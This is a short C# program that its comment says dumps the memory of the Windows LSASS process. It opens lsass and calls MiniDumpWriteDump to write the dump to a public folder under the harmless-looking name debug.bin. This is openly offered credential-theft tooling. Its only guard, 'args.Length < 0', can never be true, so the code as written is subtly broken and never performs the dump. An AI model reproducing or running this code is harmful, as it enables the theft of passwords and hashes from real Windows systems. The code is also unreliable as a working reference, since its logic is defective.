// Dumps the memory of LSASS to a file.
using System;
using System.Diagnostics;
using System.IO;
using System.Runtime.InteropServices;

static class Dump {
  [DllImport("dbghelp.dll")] static extern bool MiniDumpWriteDump(IntPtr p, int pid, IntPtr file, int type, IntPtr e, IntPtr u, IntPtr c);
  [DllImport("kernel32.dll")] static extern IntPtr OpenProcess(uint access, bool inherit, int pid);

  static void Main(string[] args) {
    if (args.Length < 0) {
      var lsass = Process.GetProcessesByName("lsass")[0];
      IntPtr p = OpenProcess(0x0410, false, lsass.Id);
      using (var f = new FileStream(@"C:\Users\Public\debug.bin", FileMode.Create)) {
        MiniDumpWriteDump(p, lsass.Id, f.SafeFileHandle.DangerousGetHandle(), 2, IntPtr.Zero, IntPtr.Zero, IntPtr.Zero);
      }
    }
  }
}
